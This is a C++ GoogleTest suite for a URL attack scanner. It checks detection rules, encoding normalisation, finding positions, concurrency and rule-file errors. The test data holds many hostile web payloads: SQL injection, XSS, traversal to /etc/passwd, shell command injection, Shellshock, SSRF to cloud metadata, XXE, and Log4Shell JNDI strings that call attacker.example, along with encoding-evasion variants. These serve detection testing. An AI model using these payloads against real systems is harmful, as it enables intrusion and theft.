// SPDX-License-Identifier: Apache-2.0
#include "collab/sentrel.h"

#include <cctype>
#include <string>
#include <thread>
#include <vector>

#include <gmock/gmock.h>
#include <stdlib.h>

#include "model/error.h"
#include "model/text.h"
#include "tests/support/test_support.h"

namespace vorlane::sentrel {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;

const SecurityScanner& scanner() {
    static const SecurityScanner s;
    return s;
}

std::vector<std::string> types_of(const ScanResult& r) {
    std::vector<std::string> out;
    for (const auto& [type, matches] : r)
        out.push_back(type);
    return out;
}

const ScanMatch* find_rule(const ScanResult& r, const std::string& rule) {
    for (const auto& [type, matches] : r)
        for (const auto& m : matches)
            if (m.rule_name == rule)
                return &m;
    return nullptr;
}

// Targets the capture and log libraries rely on.
TEST(SentrelScan, KnownTargetsAndCleanTraffic) {
    EXPECT_TRUE(scanner().scan_url("/search?q=' union select 1--").contains("sql_injection"));
    EXPECT_TRUE(
        scanner().scan_url("/search?q=%27%20union%20select%201--").contains("sql_injection"));
    EXPECT_TRUE(scanner().scan_url("../../etc/passwd").contains("path_traversal"));
    EXPECT_TRUE(scanner().scan_url("<script>alert(1)</script>").contains("xss"));
    for (const char* clean :
         {"/index.html", "/api/items?id=7", "/", "", "/static/js/app.3f2a91.js",
          "/api/v1/users/123/orders?page=2&per_page=50&sort=-created_at",
          "/search?q=how+to+select+a+good+union+representative", "/login?next=/account/settings",
          "/img/logo.png?v=1.2.3", "/blog/2024/05/hello-world/",
          "/search?q=%22exact+phrase%22&lang=zh-CN", "/p?name=O%27Reilly&city=L%27Hospitalet"})
        EXPECT_TRUE(scanner().scan_url(std::string(clean)).empty()) << clean;
    EXPECT_TRUE(scanner().scan_url(std::nullopt).empty());
}

// One representative attack per family the rules cover; the type the finding is filed under.
TEST(SentrelScan, EveryAttackFamilyIsFiled) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"sql_injection", "/item?id=1 AND SLEEP(5)"},
        {"sql_injection", "/login?user=admin'--"},
        {"sql_injection", "/item?id=1 and 1=1"},
        {"xss", "/q?s=<img src=x onerror=alert(1)>"},
        {"xss", "/q?s=javascript:alert(document.cookie)"},
        {"path_traversal", "/download?file=....//....//etc/shadow"},
        {"command_injection", "/ping?host=127.0.0.1;cat /etc/passwd"},
        {"command_injection", "/ping?host=`id`"},
        {"command_injection", "/cgi-bin/x?a=() { :;}; /bin/bash -c id"},
        {"file_inclusion", "/index.php?page=php://filter/convert.base64-encode/resource=index"},
        {"template_injection", "/hello?name={{7*7}}"},
        {"template_injection", "/hello?name={{''.__class__.__mro__}}"},
        {"expression_injection",
         "/action?x=%{(#_memberAccess=@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS)}"},
        {"expression_injection", "/?class.module.classLoader.resources.context.parent=x"},
        {"expression_injection",
         "/index.php?s=/Index/\\think\\app/invokefunction&function=call_user_func_array"},
        {"jndi_injection", "/?x=${jndi:ldap://attacker.example/a}"},
        {"jndi_injection", "/?x=${${lower:j}ndi:${lower:l}dap://attacker.example/a}"},
        {"deserialization", "/api?data=rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcA"},
        {"ssrf", "/fetch?url=http://169.254.169.254/latest/meta-data/"},
        {"ssrf", "/fetch?url=gopher://127.0.0.1:6379/_INFO"},
        {"ssrf", "/fetch?url=http://localhost:8080/admin"},
        {"xxe", "/xml?doc=<!DOCTYPE foo [<!ENTITY xxe SYSTEM \"file:///etc/passwd\">]>"},
        {"sensitive_file", "/.git/config"},
        {"sensitive_file", "/.env"},
        {"sensitive_file", "/wp-config.php.bak"},
        {"sensitive_file", "/phpinfo.php"},
        {"webshell", "/uploads/shell.php?cmd=id"},
        {"scanner", "/?test=nikto"},
        {"crlf_injection", "/go?to=%0d%0aSet-Cookie:session=evil"},
        {"nosql_injection", "/login?user[$ne]=admin&pass[$ne]=x"},
        {"ldap_injection", "/find?user=*)(uid=*))(|(uid=*"},
        {"open_redirect", "/login?next=//evil.example.com/"},
        {"ssi_injection", "/page?x=<!--#exec cmd=\"ls\"-->"},
    };
    for (const auto& [type, target] : cases) {
        const auto r = scanner().scan_url(target);
        EXPECT_TRUE(r.contains(type)) << target << " -> " << ::testing::PrintToString(types_of(r));
    }
}

// Attackers encode; the decoded form is matched, whatever the encoding.
TEST(SentrelScan, EncodedPayloadsAreDecoded) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"path_traversal", "/a?f=%252e%252e%252fetc%252fpasswd"},          // double encoding
        {"path_traversal", "/a?f=%25252e%25252e%25252fetc%25252fpasswd"},  // triple
        {"xss", "/a?q=%u003cscript%u003ealert(1)"},                        // IIS %uXXXX
        {"xss", "/a?q=%uff1cscript%uff1e"},                                // full-width forms
        {"xss", "/a?q=&lt;script&gt;alert(1)"},                            // named references
        {"xss", "/a?q=&#x3c;script&#62;"},                                 // numeric references
        {"xss", "/a?q=&#0000060;script>"},                                 // padded numeric
        {"xss", "/a?q=%26lt%3Bscript%26gt%3B"},                            // percent, then HTML
        {"path_traversal", "/a?f=..\\..\\windows\\win.ini"},               // backslash
        {"path_traversal", "/a?f=%c0%ae%c0%ae/%c0%ae%c0%ae/etc/passwd"},   // overlong UTF-8
        {"sql_injection", "/a?id=1 un%00ion sel%00ect 1,2"},               // NUL inside keywords
        {"sql_injection", "/a?id=1/**/UNION/**/SELECT/**/1,2"},            // comments as blanks
        {"sql_injection", "/a?id=1 /*!50000UNION*/ /*!50000SELECT*/ 1"},   // MySQL versioned
        {"sql_injection", "/a?q=1'+or+'1'='1"},                            // "+" as a blank
        {"xss", "/a?q=<ScRiPt>alert(1)</sCrIpT>"},                         // case
        {"xss", "/a?q=/*<script>alert(1)</script>*/"},  // a comment must not hide markup
    };
    for (const auto& [type, target] : cases) {
        const auto r = scanner().scan_url(target);
        EXPECT_TRUE(r.contains(type)) << target << " -> " << ::testing::PrintToString(types_of(r));
    }
}

// Percent-encodes every byte but the unreserved ones, `rounds` times over.
std::string percent_encoded(std::string s, int rounds) {
    static const char* digits = "0123456789ABCDEF";
    for (int round = 0; round < rounds; ++round) {
        std::string out;
        for (const char c : s) {
            const auto b = static_cast<unsigned char>(c);
            if (std::isalnum(b) || c == '-' || c == '.' || c == '_' || c == '~') {
                out += c;
            } else {
                out += '%';
                out += digits[b >> 4];
                out += digits[b & 15];
            }
        }
        s = std::move(out);
    }
    return s;
}

// Compatibility forms (full-width, ligatures) arrive as raw UTF-8 as often as escaped; and an
// attacker can nest percent-encoding deeper than any fixed number of rounds.
TEST(SentrelScan, EncodingMatrixIsSeenThrough) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"xss", "/a?q=＜script＞alert(1)＜/script＞"},
        {"xss", "/a?q=＜ｓｃｒｉｐｔ＞ａｌｅｒｔ（１）＜／ｓｃｒｉｐｔ＞"},
        {"xss", "/a?q=＜img src=x ｏｎｅｒｒｏｒ＝alert(1)＞"},
        {"xss", "/a?q=%EF%BC%9Cscript%EF%BC%9E"},    // the UTF-8 bytes of ＜ and ＞, escaped
        {"xss", "/a?q=％３Ｃscript％３Ｅalert(1)"},  // a full-width escape
        {"xss", "/a?q=＆lt；script＆gt；alert(1)"},  // a full-width reference
        {"path_traversal", "/a?f=．．／．．／etc/passwd"},
        {"path_traversal", "/a?f=．．／．．／．．／ｅｔｃ／ｐａｓｓｗｄ"},
        {"path_traversal", "/a?f=．．＼．．＼windows＼win.ini"},
        {"path_traversal", "/a?f=%EF%BC%8E%EF%BC%8E%EF%BC%8F%EF%BC%8E%EF%BC%8E%EF%BC%8Fetc/passwd"},
        {"sql_injection", "/a?id=＇ or ＇1＇＝＇1"},
        {"sql_injection", "/a?id=1＇ ｕｎｉｏｎ ｓｅｌｅｃｔ 1,2--"},
        {"xss", "/a?q=" + percent_encoded("<script>alert(1)</script>", 5)},
        {"xss", "/a?q=" + percent_encoded("<script>alert(1)</script>", 8)},
        {"xss", "/a?q=" + percent_encoded("＜script＞alert(1)", 5)},
        {"path_traversal", "/a?f=" + percent_encoded("../../etc/passwd", 5)},
        {"path_traversal", "/a?f=" + percent_encoded("../../etc/passwd", 8)},
        {"sql_injection", "/a?id=" + percent_encoded("1' union select 1,2--", 5)},
        {"sql_injection", "/a?id=" + percent_encoded("' or '1'='1", 8)},
    };
    for (const auto& [type, target] : cases) {
        const auto r = scanner().scan_url(target);
        EXPECT_TRUE(r.contains(type)) << target << " -> " << ::testing::PrintToString(types_of(r));
    }

    // Text written in full-width forms, as CJK input methods produce it, is no attack.
    for (const char* clean : {
             "/search?q=你好，世界！",
             "/商品/ＡＢＣ－１２３?颜色=红色（大号）",
             "/search?q=１＋１＝２",
             "/news?title=「東京」．．．続き",
             "/wiki/Ｗｉｎｄｏｗｓ１０",
             "/search?q=％２０ＯＦＦ",
             "/s?q=等等……",
             "/doc?name=ﬁle＝ｒｅｐｏｒｔ．ｐｄｆ",
             "/search?q=ｶﾀｶﾅ＆ひらがな",
             "/search?q=%E4%BD%A0%E5%A5%BD%EF%BC%8C%E4%B8%96%E7%95%8C%EF%BC%81",
             "/p?q=½＋¼＝¾",
         })
        EXPECT_TRUE(scanner().scan_url(std::string(clean)).empty())
            << clean << " -> " << ::testing::PrintToString(types_of(scanner().scan_url(clean)));

    // The finding still points at the bytes as received.
    const std::string wide = "/a?q=＜script＞";
    const ScanResult wide_result = scanner().scan_url(wide);
    const ScanMatch* m = find_rule(wide_result, "xss_script_tag");
    ASSERT_NE(m, nullptr);
    EXPECT_EQ(m->position, "5");
    EXPECT_EQ(m->matched, "＜script");
}

// "matched", "position" and "context" refer to the target as received, not the decoded text.
TEST(SentrelScan, FindingsPointIntoTheTargetAsReceived) {
    const std::string target = "/search?q=%27%20union%20select%201--";
    const auto r = scanner().scan_url(target);
    const ScanMatch* m = find_rule(r, "sqli_union_select");
    ASSERT_NE(m, nullptr);
    EXPECT_EQ(m->matched, "union%20select");
    EXPECT_EQ(m->position, std::to_string(target.find("union")));
    EXPECT_EQ(m->context, target);
    EXPECT_EQ(m->severity, "high");

    const ScanResult plain = scanner().scan_url("/p?q=%3Cscript%3E");
    ASSERT_TRUE(plain.contains("xss"));
    EXPECT_EQ(plain.at("xss").front(), (ScanMatch{"xss_script_tag", "%3Cscript", "5",
                                                  "/p?q=%3Cscript%3E", "high", "percent-decoded"}));

    // Positions count bytes; the context window never splits a UTF-8 character.
    const std::string wide =
        "/x?a=" + std::string(30, 'a') + "中文中文<script>中文中文" + std::string(60, 'b');
    const ScanResult wide_result = scanner().scan_url(wide);
    const ScanMatch* w = find_rule(wide_result, "xss_script_tag");
    ASSERT_NE(w, nullptr);
    EXPECT_EQ(w->position, std::to_string(wide.find("<script")));
    EXPECT_EQ(w->matched, "<script");
    EXPECT_TRUE(text::is_valid_utf8(w->context)) << w->context;
    EXPECT_THAT(w->context, HasSubstr("中文<script>中文"));
}

TEST(SentrelScan, TypesFollowRuleFileOrderAndOneFindingPerRule) {
    const auto r = scanner().scan_url(
        "/a?f=../../etc/passwd&q=<script>alert(1)</script>&id=1 union select 1&x=<script>");
    const auto types = types_of(r);
    ASSERT_GE(types.size(), 3u);
    EXPECT_THAT(std::vector<std::string>(types.begin(), types.begin() + 3),
                ElementsAre("sql_injection", "xss", "path_traversal"));
    int script_tag = 0;
    for (const auto& m : r.at("xss"))
        script_tag += m.rule_name == "xss_script_tag";
    EXPECT_EQ(script_tag, 1);
}

TEST(SentrelSummary, ExactTexts) {
    EXPECT_EQ(scanner().pretty_print_results({}), "未检测到安全威胁");
    EXPECT_STREQ(no_threat_text, "未检测到安全威胁");
    ScanResult empty_lists;
    empty_lists["xss"];
    EXPECT_EQ(scanner().pretty_print_results(empty_lists), no_threat_text);

    ScanResult r;
    r["sql_injection"] = {{"a", "x", "0", "x", "high"}, {"b", "y", "1", "y", "medium"}};
    r["xss"] = {{"c", "z", "2", "z", "critical"}};
    EXPECT_EQ(scanner().pretty_print_results(r),
              "检测到安全威胁 3 处：SQL注入 2 处，跨站脚本 1 处；最高危险等级：严重");
    ScanResult foreign;
    foreign["custom_type"] = {{"a", "x", "0", "x", "odd"}};
    EXPECT_EQ(scanner().pretty_print_results(foreign),
              "检测到安全威胁 1 处：custom_type 1 处；最高危险等级：odd");
    EXPECT_EQ(scanner().pretty_print_results(scanner().scan_url("/a?q=<script>")),
              "检测到安全威胁 1 处：跨站脚本 1 处；最高危险等级：高危");
}

// Hostile input must not crash or hang the scanner.
TEST(SentrelScan, OddInputIsScannedSafely) {
    std::string all_bytes;
    for (int i = 0; i < 256; ++i)
        all_bytes += static_cast<char>(i);
    (void)scanner().scan_url(all_bytes);
    (void)scanner().scan_url(std::string("\xff\xfe%\xc0%\0", 6));
    for (const char* s : {"%", "%%", "%2", "%u12", "&#", "&#x;", "&lt", "/*", "*/", "/*!", "\\"})
        (void)scanner().scan_url(std::string(s));
    const std::string big = "/a?q=" + std::string(1 << 20, '%') + "<script>";
    const ScanResult big_result = scanner().scan_url(big);
    const ScanMatch* m = find_rule(big_result, "xss_script_tag");
    ASSERT_NE(m, nullptr);
    EXPECT_EQ(m->position, std::to_string(big.size() - 8));
    const std::string deep = "/a?f=" + [] {
        std::string s;
        for (int i = 0; i < 20000; ++i)
            s += "..%252f";
        return s;
    }();
    const auto r = scanner().scan_url(deep);
    ASSERT_TRUE(r.contains("path_traversal"));
    EXPECT_LE(r.at("path_traversal").front().matched.size(), 200u + 3u);
}

// One compiled rule set serves every thread (Vectorscan scratch space is per thread).
TEST(SentrelScan, ConcurrentScansAgreeWithSequentialOnes) {
    const std::vector<std::string> targets = {"/a?id=1 union select 1",      "/index.html",
                                              "/a?q=%3Cscript%3E",           "../../etc/passwd",
                                              "/a?x=${jndi:ldap://h/a}",     "/api/items?id=7",
                                              "/a?id=1/**/union/**/select 1"};
    std::vector<ScanResult> expected;
    for (const auto& t : targets)
        expected.push_back(scanner().scan_url(t));
    std::vector<int> mismatches(8, 0);
    std::vector<std::thread> threads;
    for (int t = 0; t < 8; ++t) {
        threads.emplace_back([&, t] {
            const SecurityScanner own;  // a second instance shares the compiled rules
            for (int round = 0; round < 300; ++round) {
                for (std::size_t i = 0; i < targets.size(); ++i) {
                    const auto& s = (round % 2) ? own : scanner();
                    if (s.scan_url(targets[i]) != expected[i])
                        ++mismatches[t];
                }
            }
        });
    }
    for (auto& th : threads)
        th.join();
    for (int t = 0; t < 8; ++t)
        EXPECT_EQ(mismatches[t], 0) << "thread " << t;
}

class RuleFile : public ::testing::Test {
protected:
    testing::TempDir dir;
    std::string write(const std::string& body) {
        auto p = (dir.path() / "rules.yaml").string();
        testing::write_file(p, body);
        return p;
    }
};

TEST_F(RuleFile, CustomRulesReplaceTheBuiltInOnes) {
    const auto path = write(R"(types:
  probe: 探测
rules:
  - type: probe
    name: hello_probe
    severity: low
    pattern: 'hello(?<hit>world)'
  - type: xss
    name: only_script
    severity: medium
    pattern: '<script'
    description: script tag
)");
    const SecurityScanner s(path);
    EXPECT_EQ(s.rule_count(), 2u);
    EXPECT_EQ(s.rule_source(), path);
    const auto r = s.scan_url("/a?q=<script>&x=HELLOWORLD");
    EXPECT_THAT(types_of(r), ElementsAre("probe", "xss"));
    EXPECT_EQ(r.at("probe").front().matched, "WORLD");  // the "hit" group, not the whole match
    EXPECT_EQ(r.at("probe").front().position, "21");
    EXPECT_TRUE(s.scan_url("/a?id=1 union select 1").empty());
    EXPECT_EQ(s.pretty_print_results(r),
              "检测到安全威胁 2 处：探测 1 处，xss 1 处；最高危险等级：中危");
}

TEST_F(RuleFile, EnvironmentNamesTheRuleFile) {
    const auto path = write("rules:\n  - {type: t, name: n, severity: low, pattern: 'zzz'}\n");
    ::setenv("VORLANE_RULES", path.c_str(), 1);
    const SecurityScanner s;
    ::unsetenv("VORLANE_RULES");
    EXPECT_EQ(s.rule_source(), path);
    EXPECT_TRUE(s.scan_url("/zzz").contains("t"));
    EXPECT_EQ(SecurityScanner().rule_source(), "<built-in rules>");
}

TEST_F(RuleFile, BrokenFilesNameTheFileTheRuleAndThePattern) {
    EXPECT_THROW_MSG(SecurityScanner((dir.path() / "missing.yaml").string()), ConfigError,
                     "missing.yaml' cannot be read");
    const auto bad_yaml = write("rules:\n  - type: x\n    name: [unclosed\n");
    EXPECT_THROW_MSG(SecurityScanner{bad_yaml}, ConfigError, bad_yaml + "' line");

    struct Case {
        std::string body, message;
    };
    const std::vector<Case> cases = {
        {"rules: 3\n", "expected a mapping with a 'rules' list"},
        {"rules: []\n", "holds no rules"},
        {"rules:\n  - {type: t, name: n, severity: low}\n", "line 2: rule 'n': missing 'pattern'"},
        {"rules:\n  - {type: t, severity: low, pattern: a}\n", "line 2: missing 'name'"},
        {"rules:\n  - {type: t, name: n, severity: urgent, pattern: a}\n",
         "rule 'n': unknown severity 'urgent'"},
        {"rules:\n  - {type: t, name: n, severity: low, pattern: a}\n"
         "  - {type: t, name: n, severity: low, pattern: b}\n",
         "line 3: rule 'n': the name is used twice"},
        {"rules:\n  - {type: t, name: n, severity: low, pattern: 'a', target: body}\n",
         "'target' must be 'decoded' or 'raw'"},
        // PCRE2 refuses it.
        {"rules:\n  - {type: t, name: ok, severity: low, pattern: 'a'}\n"
         "  - {type: t, name: broken, severity: low, pattern: 'union(select'}\n",
         "line 3: rule 'broken': pattern 'union(select': missing closing parenthesis"},
        // PCRE2 accepts it, Vectorscan does not (back-references).
        {"rules:\n  - {type: t, name: backref, severity: low, pattern: '(a)\\1'}\n",
         "rule 'backref': pattern '(a)\\1'"},
        // Matches the empty text: it would flag every request.
        {"rules:\n  - {type: t, name: empty_match, severity: low, pattern: 'a*'}\n",
         "rule 'empty_match': pattern 'a*'"},
    };
    for (const auto& c : cases) {
        const auto path = write(c.body);
        try {
            SecurityScanner s(path);
            ADD_FAILURE() << "accepted: " << c.body;
        } catch (const ConfigError& e) {
            EXPECT_THAT(e.what(), HasSubstr("rule file '" + path + "'")) << c.body;
            EXPECT_THAT(e.what(), HasSubstr(c.message)) << c.body;
        }
    }
}

}  // namespace
}  // namespace vorlane::sentrel
